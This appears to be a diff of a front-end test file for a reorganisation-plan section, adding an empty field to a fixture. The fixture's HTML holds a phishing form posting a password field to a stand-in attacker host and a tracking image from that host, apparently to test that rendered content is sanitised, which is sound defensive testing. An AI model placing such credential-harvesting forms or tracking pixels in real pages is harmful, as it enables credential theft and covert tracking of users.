@@ -15,6 +15,7 @@ describe('reorganisation plan text', () => {
       <ReorganizationSection
         onImage={onImage}
         plan={{
+          overseasReorganizationTypes: [],
           content:
             '<p>以新票据置换现有美元债。</p><form action="https://evil.example/p"><input placeholder="密码"></form>' +
             '<img src="https://evil.example/track.png" alt="外部"><img src="https://m.kavu.demo/images/reorganization-plan.svg" alt="重组方案示意">' +
